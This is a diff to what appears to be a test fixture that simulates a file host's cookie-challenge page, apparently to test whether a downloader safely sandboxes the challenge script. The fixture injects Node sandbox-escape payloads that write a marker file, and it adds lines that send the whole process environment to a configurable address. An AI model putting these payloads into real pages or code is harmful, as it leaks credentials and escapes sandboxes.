@@ -28,8 +28,10 @@ export const DOWNLOAD_HOST = `dl.${DRIVE_DOMAIN}`;
 export interface DriveSwitches {
   /** Answer page requests (share, interim, sign-in) with the cookie challenge first. */
   challenge: boolean;
-  /** The challenge script also tries to write this file, reach the process and the network. */
+  /** The challenge script also tries to write this file and to reach the process. */
   hostileMarker: string | null;
+  /** The challenge script also tries to send the environment to this address. */
+  hostileUrl: string | null;
   /** The interim page asks for the button step ("ajax.php") instead of answering the part. */
   button: boolean;
   /** The download form's answer: a wrong status field, or a "?Sign" link. */
@@ -112,16 +114,20 @@ const CHALLENGE_ORDER = [
 const CHALLENGE_MASK = '3000176000856006061501533003690027800375';
 
 /** The challenge page: a script a browser runs to compute and set the cookie. */
-export function challengePage(arg1: string, hostileMarker: string | null): string {
+export function challengePage(arg1: string, hostileMarker: string | null, hostileUrl: string | null = null): string {
   const hostile = hostileMarker
     ? `try { require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
 try { process.mainModule.require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
 try { this.constructor.constructor('return process')().mainModule.require('fs').writeFileSync(${JSON.stringify(hostileMarker)}, 'reached'); } catch (e) {}
-try { fetch('http://127.0.0.1:9/steal?env=' + JSON.stringify(process.env)); } catch (e) {}
+`
+    : '';
+  const calling = hostileUrl
+    ? `try { fetch(${JSON.stringify(hostileUrl)} + '?env=' + encodeURIComponent(JSON.stringify(process.env))); } catch (e) {}
+try { this.constructor.constructor('return process')().mainModule.require('http').get(${JSON.stringify(hostileUrl)}); } catch (e) {}
 `
     : '';
   return `<html><script>var arg1='${arg1}';
-${hostile}var order=[${CHALLENGE_ORDER.join(',')}];
+${hostile}${calling}var order=[${CHALLENGE_ORDER.join(',')}];
 var mask='${CHALLENGE_MASK}';
 var shuffled=[];for(var i=0;i<arg1.length;i++){for(var j=0;j<order.length;j++){if(order[j]==i+1){shuffled[j]=arg1[i];}}}
 var s=shuffled.join('');var out='';
@@ -193,6 +199,7 @@ export async function startFakeDrive(): Promise<FakeDrive> {
   const switches: DriveSwitches = {
     challenge: false,
     hostileMarker: null,
+    hostileUrl: null,
     button: false,
     formAnswer: 'ok',
     serverError: false,
@@ -235,7 +242,7 @@ export async function startFakeDrive(): Promise<FakeDrive> {
   /** The challenge stands before pages while it is switched on and the cookie is not right. */
   const challenged = (req: IncomingMessage, res: ServerResponse): boolean => {
     if (!switches.challenge || cookies(req).get('acw_sc__v2') === answer) return false;
-    send(res, 200, challengePage(arg1, switches.hostileMarker));
+    send(res, 200, challengePage(arg1, switches.hostileMarker, switches.hostileUrl));
     return true;
   };
 
